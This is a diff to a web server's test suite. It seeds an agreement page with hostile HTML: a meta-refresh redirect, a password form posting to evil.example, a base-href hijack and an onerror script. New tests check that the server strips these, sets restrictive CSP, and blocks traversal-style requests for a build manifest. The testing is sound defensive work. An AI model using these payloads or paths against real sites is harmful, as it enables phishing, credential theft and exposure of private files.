@@ -21,8 +21,14 @@ beforeAll(async () => {
   writeFileSync(join(dir, 'assets', 'index-a1b2.js.gz'), gzipSync(js));
   writeFileSync(join(dir, 'assets', 'index-a1b2.js.br'), brotliCompressSync(js));
   writeFileSync(join(dir, 'static', 'images', 'tabbar', 'home.png'), 'png');
+  mkdirSync(join(dir, '.vite'));
+  writeFileSync(join(dir, '.vite', 'manifest.json'), '{"src/main.ts":{}}');
   const db = openDb(':memory:');
   seedTexts(db);
+  // an operator's text with what a page must never do
+  db.prepare("UPDATE texts SET content = ? WHERE kind = 'agreement' AND type = 2").run(
+    '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>第一条</p><form action="https://evil.example"><input name="pwd"></form><base href="https://evil.example/"><img src=x onerror=alert(1)>',
+  );
   app = await buildServer({ config: testConfig({ distDir: dir }), db, logger: false });
 });
 afterAll(async () => {
@@ -109,5 +115,20 @@ describe('paths and headers', () => {
       expect(res.headers['content-security-policy']).toContain("default-src 'none'");
     }
     expect((await get('/agreement/other')).statusCode).toBe(404);
+  });
+
+  it("cleans the operator's HTML of an agreement and sends no form and no base address", async () => {
+    const res = await get('/agreement/user');
+    expect(res.body).toContain('<p>第一条</p>');
+    for (const bad of ['<meta http-equiv', '<form', '<input', '<base', 'onerror', 'evil.example']) expect(res.body).not.toContain(bad);
+    expect(res.headers['content-security-policy']).toContain("form-action 'none'");
+    expect(res.headers['content-security-policy']).toContain("base-uri 'none'");
+  });
+
+  it('keeps the build manifest out of the public files', async () => {
+    for (const url of ['/.vite/manifest.json', '/.vite/../.vite/manifest.json', '/%2evite/manifest.json']) {
+      const res = await get(url);
+      expect(res.body, url).not.toContain('src/main.ts');
+    }
   });
 });
